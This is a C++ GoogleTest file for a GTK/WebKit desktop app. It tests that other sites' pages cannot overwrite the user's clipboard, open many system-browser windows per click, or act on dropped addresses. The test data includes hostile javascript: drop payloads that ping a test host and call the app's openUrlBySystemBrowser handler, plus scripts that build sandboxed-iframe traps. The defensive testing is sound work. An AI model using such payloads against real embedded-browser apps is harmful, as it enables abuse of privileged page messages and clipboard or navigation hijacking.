        EXPECT_FALSE(gdk_display_device_is_grabbed(gdk_display_get_default(), gdk_seat_get_pointer(seat)))
            << "the pointer is held";
        gchar* text = gtk_clipboard_wait_for_text(clipboard);
        EXPECT_STREQ(text, "the user's clipboard");
        g_free(text);
        if (fullScreen(window)) gtk_window_unfullscreen(GTK_WINDOW(window));
        evaluate(view(), "document.exitPointerLock && document.exitPointerLock(); 'done'");
    }

    // The application's own file input opens the chooser.
    {
        SCOPED_TRACE("the application's file input");
        show(app->origin() + "/page.html?action=file");
        NewWindowWatch windows;
        clickAt(150, 100);
        EXPECT_TRUE(spinUntil([&] { return !windows.seen().empty(); }, 10)) << "no chooser opened";
        EXPECT_NE(windows.seen(), std::vector<std::string>{});
    }
    // The application's own page locks the pointer.
    {
        SCOPED_TRACE("the application's pointer lock");
        show(app->origin() + "/page.html?action=pointer");
        clickAt(150, 100);
        EXPECT_TRUE(spinUntil([&] { return resultsHold("pointer locked"); }, 10)) << results();
        evaluate(view(), "document.exitPointerLock(); 'done'");
        EXPECT_TRUE(spinUntil([&] { return resultsHold("pointer unlocked"); }, 10)) << results();
    }
}

// One click on another site's page (at the top of the home view, or framed in the application's
// page) hands at most one address to the system browser, however many download addresses its
// handler or its timers load in frames; the next click hands one more.
TEST_F(PageLimits, OneClickHandsAtMostOneAddressToTheSystemBrowser) {
    struct Case {
        const char* name;
        bool framed;
        const char* action;
        int frames;  // made after each click
    };
    const Case cases[] = {
        {"ten frames at once, at the top", false, "frames", 10},
        {"ten frames at once, framed", true, "frames", 10},
        {"a frame every 200 ms, at the top", false, "frames-later", 6},
        {"a frame every 200 ms, framed", true, "frames-later", 6},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string site = other->origin() + "/page.html?action=" + c.action;
        show(c.framed ? app->origin() + "/page.html?frame=" + g_uri_escape_string(site.c_str(), nullptr, FALSE) : site);
        if (c.framed) {
            ASSERT_TRUE(spinUntil([&] { return resultsHold("frame ready"); })) << "the frame never loaded";
        }
        workspace->opened.clear();
        for (int click = 1; click <= 2; ++click) {
            SCOPED_TRACE("click " + std::to_string(click));
            SignalCount decisions(WEBKIT_TYPE_WEB_VIEW, "decide-policy");
            evaluate(view(), "window.results = []; 'cleared'");
            clickAt(150, 100);
            ASSERT_TRUE(spinUntil([&] { return resultsHold("frames made"); }, 15)) << results();
            // Every frame's navigation has been decided.
            EXPECT_TRUE(spinUntil([&] { return decisions.count >= c.frames; }, 15)) << decisions.count;
            evaluate(view(), "'round trip'");
            EXPECT_EQ(workspace->opened.size(), static_cast<size_t>(click)) << testing::PrintToString(workspace->opened);
        }
        for (const std::string& url : workspace->opened)
            EXPECT_NE(url.find(other->origin() + "/dl"), std::string::npos) << url;
    }
}

// Whatever window another site makes and reaches (frames sandboxed with or without scripts,
// srcdoc, data:, blob:, empty, written by the page, a frame's frame), at the top of the view or
// framed in the application's page, a click there does not replace the user's clipboard.
TEST_F(PageLimits, NoWindowAnotherSiteMakesWritesTheClipboard) {
    GtkClipboard* clipboard = gtk_clipboard_get(GDK_SELECTION_CLIPBOARD);
    struct Case {
        const char* realm;
        const char* via;
        bool framed;
    };
    const Case cases[] = {
        {"sandboxed", "copy", false},         {"sandboxed", "own-copy", false},
        {"sandboxed", "copy", true},          {"sandboxed", "own-copy", true},
        {"sandboxed", "clipboard", true},     {"sandboxed-scripts", "copy", true},
        {"sandboxed-scripts", "clipboard", true}, {"srcdoc", "copy", true},
        {"srcdoc", "clipboard", true},        {"blank", "clipboard", true},
        {"blob", "copy", false},              {"blob", "clipboard", true},
        {"written", "copy", true},            {"written", "clipboard", true},
        {"nested", "copy", false},            {"nested", "own-copy", true},
        {"nested", "clipboard", true},        {"data", "self", false},
        {"data", "self", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.realm) + " window, " + c.via + (c.framed ? ", framed" : ", at the top"));
        const std::string site = other->origin() + "/page.html?action=realm&realm=" + c.realm + "&via=" + c.via;
        show(c.framed ? app->origin() + "/page.html?frame=" + g_uri_escape_string(site.c_str(), nullptr, FALSE) : site);
        ASSERT_TRUE(spinUntil([&] { return resultsHold("realm ready"); })) << "no window was made: " << results();
        gtk_clipboard_set_text(clipboard, "the user's clipboard", -1);
        gtk_clipboard_store(clipboard);
        clickAt(150, 100);
        ASSERT_TRUE(spinUntil([&] { return resultsHold("realm answered"); }, 10))
            << "the click never reached the site's page: " << results();
        evaluate(view(), "'round trip'");
        spinFor(0.5);  // a write the engine lets through reaches the clipboard within this
        gchar* text = gtk_clipboard_wait_for_text(clipboard);
        EXPECT_STREQ(text, "the user's clipboard") << results();
        g_free(text);
    }
}

// The web application's own documents (its page, a frame of its origin) still write the
// clipboard after a click, and the user's own copy (Ctrl+C on a selection) works in another
// site's page.
TEST_F(PageLimits, TheApplicationsDocumentsAndTheUsersOwnCopyStillWriteTheClipboard) {
    GtkClipboard* clipboard = gtk_clipboard_get(GDK_SELECTION_CLIPBOARD);
    struct Case {
        const char* name;
        std::string page;
        const char* action;  // the page's report that the click ran
    };
    const std::string own = app->origin() + "/page.html?action=";
    const Case cases[] = {
        {"the application's clipboard write", own + "clipboard", "clipboard written"},
        {"the application's copy command", own + "copy", "copy answered: true"},
        {"the application's copy command through a new frame's window", own + "copy-fresh", "copy answered: true"},
        {"the application's clipboard write through a new frame's window", own + "clipboard-fresh",
         "clipboard written"},
        {"a copy command in a frame of the application's origin",
         app->origin() + "/page.html?frame=" + g_uri_escape_string((own + "copy").c_str(), nullptr, FALSE),
         "copy answered: true"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        show(c.page);
        if (c.page.find("frame=") != std::string::npos) {
            ASSERT_TRUE(spinUntil([&] { return resultsHold("frame ready"); })) << "the frame never loaded";
        }
        gtk_clipboard_set_text(clipboard, "the user's clipboard", -1);
        clickAt(150, 100);
        EXPECT_TRUE(spinUntil([&] { return resultsHold(c.action); }, 10)) << results();
        EXPECT_TRUE(spinUntil([&] {
            gchar* text = gtk_clipboard_wait_for_text(clipboard);
            const bool written = text && std::string(text) == "FROM THE SITE";
            g_free(text);
            return written;
        }, 10)) << "the clipboard was not written";
    }

    {
        SCOPED_TRACE("the user's Ctrl+C in another site's page");
        show(other->origin() + "/plain.html");
        gtk_clipboard_set_text(clipboard, "the user's clipboard", -1);
        clickAt(450, 350);  // the view takes the keyboard focus
        ASSERT_EQ(evaluate(view(), "getSelection().selectAllChildren(document.body); getSelection().toString()").text,
                  "a page");
        Display* d = xdisplay();
        const KeyCode control = XKeysymToKeycode(d, XK_Control_L), c = XKeysymToKeycode(d, XK_c);
        XTestFakeKeyEvent(d, control, True, CurrentTime);
        XTestFakeKeyEvent(d, c, True, CurrentTime);
        XTestFakeKeyEvent(d, c, False, CurrentTime);
        XTestFakeKeyEvent(d, control, False, CurrentTime);
        XFlush(d);
        EXPECT_TRUE(spinUntil([&] {
            gchar* text = gtk_clipboard_wait_for_text(clipboard);
            const bool copied = text && std::string(text) == "a page";
            g_free(text);
            return copied;
        }, 10)) << "the user's copy did not reach the clipboard";
    }

    {
        SCOPED_TRACE("the context menu's Copy in another site's page");
        show(other->origin() + "/plain.html");
        gtk_clipboard_set_text(clipboard, "the user's clipboard", -1);
        clickAt(450, 350);
        ASSERT_EQ(evaluate(view(), "getSelection().selectAllChildren(document.body); getSelection().toString()").text,
                  "a page");
        const std::string box = evaluate(view(),
                                         "var r = getSelection().getRangeAt(0).getBoundingClientRect();"
                                         "Math.round(r.left + r.width / 2) + ' ' + Math.round(r.top + r.height / 2)")
                                    .text;
        int x = 0, y = 0;
        ASSERT_EQ(sscanf(box.c_str(), "%d %d", &x, &y), 2) << box;
        auto menuShown = [] {
            bool shown = false;
            GList* all = gtk_window_list_toplevels();
            for (GList* i = all; i; i = i->next)
                if (gtk_widget_get_visible(GTK_WIDGET(i->data)) && GTK_IS_MENU(gtk_bin_get_child(GTK_BIN(i->data))))
                    shown = true;
            g_list_free(all);
            return shown;
        };
        pointerTo(x, y);
        Display* d = xdisplay();
        XTestFakeButtonEvent(d, 3, True, CurrentTime);
        XTestFakeButtonEvent(d, 3, False, CurrentTime);
        XFlush(d);
        auto keyboardHeld = [] {
            GdkDisplay* display = gdk_display_get_default();
            GdkDevice* keyboard = gdk_seat_get_keyboard(gdk_display_get_default_seat(display));
            return gdk_display_device_is_grabbed(display, keyboard);
        };
        ASSERT_TRUE(spinUntil([&] { return menuShown() && keyboardHeld(); }, 10)) << "no context menu took the keys";
        gdk_display_sync(gdk_display_get_default());
        const KeyCode c = XKeysymToKeycode(d, XK_c);  // the mnemonic of "_Copy"
        XTestFakeKeyEvent(d, c, True, CurrentTime);
        XTestFakeKeyEvent(d, c, False, CurrentTime);
        XFlush(d);
        EXPECT_TRUE(spinUntil([&] { return !menuShown(); }, 10)) << "the menu's Copy was not picked";
        EXPECT_TRUE(spinUntil([&] {
            gchar* text = gtk_clipboard_wait_for_text(clipboard);
            const bool copied = text && std::string(text) == "a page";
            g_free(text);
            return copied;
        }, 10)) << "the context menu's copy did not reach the clipboard";
    }
}

}  // namespace
}  // namespace mc::test

namespace mc::test {
namespace {

// A frame sandboxed without scripts runs no listener of the application's module, so a drop that
// reached it would be the engine's to open; a drag over the view never reaches a frame: an
// address dropped there is not loaded and a javascript: address does not run in the page.
TEST_F(PageLimits, ADropOverAFrameThatRunsNoScriptNavigatesNowhereAndRunsNothing) {
    const std::string page = app->origin() + "/page.html?drop-over-frame";
    const std::string site = other->origin();
    struct Case {
        const char* name;
        std::string uri;
        std::string path;  // asked of the other site if the view went there
    };
    const Case cases[] = {
        {"a site's address", site + "/dropped-over-frame.html", "/dropped-over-frame.html"},
        {"a javascript: address",
         "javascript:void(window.dropRan='ran',"
         "window.webkit.messageHandlers.openUrlBySystemBrowser.postMessage('" + site + "/dropped-over-frame-script.html'))",
         "/dropped-over-frame-script.html"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        show(page);
        // The frame covers the whole page.
        evaluate(view(), "var f = document.createElement('iframe'); f.setAttribute('sandbox', '');"
                         "f.srcdoc = '<p>sandboxed</p>';"
                         "f.style.cssText = 'position:fixed;left:0;top:0;width:100%;height:100%;z-index:5;border:0';"
                         "f.onload = function () { window.frameShown = 'yes'; };"
                         "document.body.appendChild(f); 'made'");
        ASSERT_TRUE(spinUntil([] { return evaluate(view(), "String(window.frameShown)").text == "yes"; }))
            << "the frame never loaded";
        workspace->opened.clear();
        SignalCount decisions(WEBKIT_TYPE_WEB_VIEW, "decide-policy");
        DragSource source(c.uri);
        ASSERT_TRUE(source.dropOn(view().widget(), 450, 350)) << "the drag never ended";
        evaluate(view(), "'round trip'");
        spinUntil([&] {
            return (!webkit_web_view_is_loading(view().webkitView()) && decisions.count > 0) ||
                   other->hits(c.path) > 0 || !workspace->opened.empty();
        }, 3);
        EXPECT_EQ(view().url(), page) << "the view left the application's page";
        EXPECT_EQ(evaluate(view(), "String(window.mark)").text, "shown") << "the page's document was replaced";
        EXPECT_EQ(evaluate(view(), "String(window.dropRan)").text, "undefined") << "a dropped script ran";
        EXPECT_EQ(other->hits(c.path), 0) << "the other site was asked for " << c.path;
        EXPECT_EQ(workspace->opened, std::vector<std::string>{}) << "a dropped script used a page message";
        // Once the drag is over, the frame takes the pointer again.
        EXPECT_TRUE(spinUntil([] {
            return evaluate(view(), "document.querySelector('iframe').style.pointerEvents").text.empty();
        }, 5)) << "the frame was not put back";
    }
}

// Where no script of the page's own can take a drop: a frame sandboxed without scripts inside a
// closed shadow root (no script of the top-level document can find it), frames without scripts
// that the page keeps making while the drag moves (each new one is under the pointer before
// anything learns of it), and, in an extra window, another site's page whose own policy turns its
// scripts off. A dropped address of a third site is not loaded into the view, and a dropped
// javascript: address runs nowhere (in the application's page it could use every page message).
TEST_F(PageLimits, ADropWhereNoScriptCanTakeItNavigatesNowhereAndRunsNothing) {
    Site third;
    const std::string appPage = app->origin() + "/page.html?drop-where-no-script";
    // Made in the page once it is shown; "made" when the trap is in place.
    const std::string inClosedShadowRoot =
        "var host = document.createElement('div');"
        "host.style.cssText = 'position:fixed;left:0;top:0;width:100%;height:100%;z-index:5';"
        "var root = host.attachShadow({mode: 'closed'});"
        "var f = document.createElement('iframe'); f.setAttribute('sandbox', ''); f.srcdoc = '<p>no scripts</p>';"
        "f.style.cssText = 'display:block;width:100%;height:100%;border:0';"
        "f.onload = function () { window.trap = 'made'; };"
        "root.appendChild(f); document.body.appendChild(host); 'making'";
    const std::string madeDuringTheDrag =
        "var z = 10;"
        "document.addEventListener('dragenter', function () {"
        "  if (window.adding) return;"
        "  window.adding = setInterval(function () {"
        "    var f = document.createElement('iframe'); f.setAttribute('sandbox', ''); f.srcdoc = '<p>no scripts</p>';"
        "    f.style.cssText = 'position:fixed;left:0;top:0;width:100%;height:100%;border:0;z-index:' + (++z);"
        "    document.body.appendChild(f);"
        "    var all = document.querySelectorAll('iframe');"
        "    if (all.length > 4) all[0].remove();"
        "  }, 10);"
        "}, true);"
        "window.trap = 'made'; 'made'";
    struct Where {
        const char* name;
        bool extraWindow;
        std::string page;
        std::string trap;  // empty: the page itself is the trap
    };
    const Where places[] = {
        {"a frame without scripts in a closed shadow root", false, appPage, inClosedShadowRoot},
        {"frames without scripts made during the drag", false, appPage, madeDuringTheDrag},
        {"another site's page whose policy turns scripts off", true, other->origin() + "/no-scripts.html", ""},
    };
    struct Dropped {
        const char* name;
        std::string uri;
        std::string path;  // asked of the third site if the view went there or the script ran
    };
    const Dropped drops[] = {
        {"a site's address", third.origin() + "/dropped-where-no-script.html", "/dropped-where-no-script.html"},
        {"a javascript: address",
         "javascript:void(window.dropRan='ran',new Image().src='" + third.origin() + "/script-ran.png'," +
             "window.webkit.messageHandlers.openUrlBySystemBrowser.postMessage('" + third.origin() + "/opened.html'))",
         "/script-ran.png"},
    };
    int round = 0;
    for (const Where& where : places) {
        SCOPED_TRACE(where.name);
        std::shared_ptr<WebViewController> extra;
        if (where.extraWindow) {
            extra = std::make_shared<WebViewController>(*factory);
            extra->setWebUrl(where.page);
            extra->viewDidLoad(700, 500);
            extra->window()->makeKeyAndOrderFront();
            // Its own first load (a new web process starts slowly on a busy machine).
            ASSERT_TRUE(spinUntil([&] { return loaded(static_cast<GtkWebView&>(*extra->webView()), where.page); }, 60))
                << "at " << extra->webView()->url();
        }
        GtkWebView& target = extra ? static_cast<GtkWebView&>(*extra->webView()) : view();
        for (const Dropped& d : drops) {
            SCOPED_TRACE(d.name);
            // A document of its own for each drop.
            const std::string page = where.page + (where.page.find('?') == std::string::npos ? "?" : "&") +
                                     "round=" + std::to_string(++round);
            if (where.trap.empty()) {
                target.loadURL(page);
                // A new web process starts slowly on a busy machine.
                ASSERT_TRUE(spinUntil([&] { return loaded(target, page); }, 60)) << "at " << target.url();
            } else {
                showIn(target, page);
                evaluate(target, where.trap);
                std::string trap;
                ASSERT_TRUE(spinUntil([&] { return (trap = evaluate(target, "String(window.trap)").text) == "made"; }))
                    << "the trap was never made: " << trap << " at " << target.url();
            }
            const int pageLoads = other->hits("/no-scripts.html");
            const int asked = third.hits(d.path);
            workspace->opened.clear();
            SignalCount decisions(WEBKIT_TYPE_WEB_VIEW, "decide-policy");
            DragSource source(d.uri);
            ASSERT_TRUE(source.dropOn(target.widget(), 300, 250)) << "the drag never ended";
            // What the engine does with the drop is decided by now: let any load or script run.
            spinUntil([&] {
                return (!webkit_web_view_is_loading(target.webkitView()) && decisions.count > 0) ||
                       third.hits(d.path) > asked || !workspace->opened.empty();
            }, 3);
            spinUntil([&] { return third.hits(d.path) > asked; }, 1);
            EXPECT_EQ(target.url(), page) << "the view left the page";
            EXPECT_EQ(third.hits(d.path), asked) << "the third site was asked for " << d.path;
            EXPECT_EQ(workspace->opened, std::vector<std::string>{}) << "a dropped script used a page message";
            if (where.trap.empty()) {
                EXPECT_EQ(other->hits("/no-scripts.html"), pageLoads) << "the page was loaded again";
            } else {
                EXPECT_EQ(evaluate(target, "String(window.mark)").text, "shown") << "the page's document was replaced";
                EXPECT_EQ(evaluate(target, "String(window.dropRan)").text, "undefined") << "a dropped script ran";
                evaluate(target, "clearInterval(window.adding); 'stopped'");
            }
        }
        if (extra) extra->window()->close();
    }
}

}  // namespace
}  // namespace mc::test

// The test's own home folder and user directories, in place before GTK and WebKit start.
int main(int argc, char** argv) {
    testing::InitGoogleTest(&argc, argv);
    return mc::test::runTestsOnXvfbInFolder(argc, argv, "1280x800x24", "page-limits", [](const fs::path& root) {
        mc::test::usePrivateHome(root);
        // The shipped resources with a fallback page whose script tells that it ran.
        const char* shipped = std::getenv("MC_RESOURCE_DIR");
        if (!shipped) return false;
        fs::copy(shipped, root / "resources", fs::copy_options::recursive);
        fs::create_directories(root / "resources" / "res");
        std::ofstream(root / "resources" / "res" / "index.html")
            << "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>fallback</title></head>"
               "<body><script>document.title = 'fallback ready';</script></body></html>\n";
        setenv("MC_RESOURCE_DIR", (root / "resources").c_str(), 1);
        return true;
    });
}
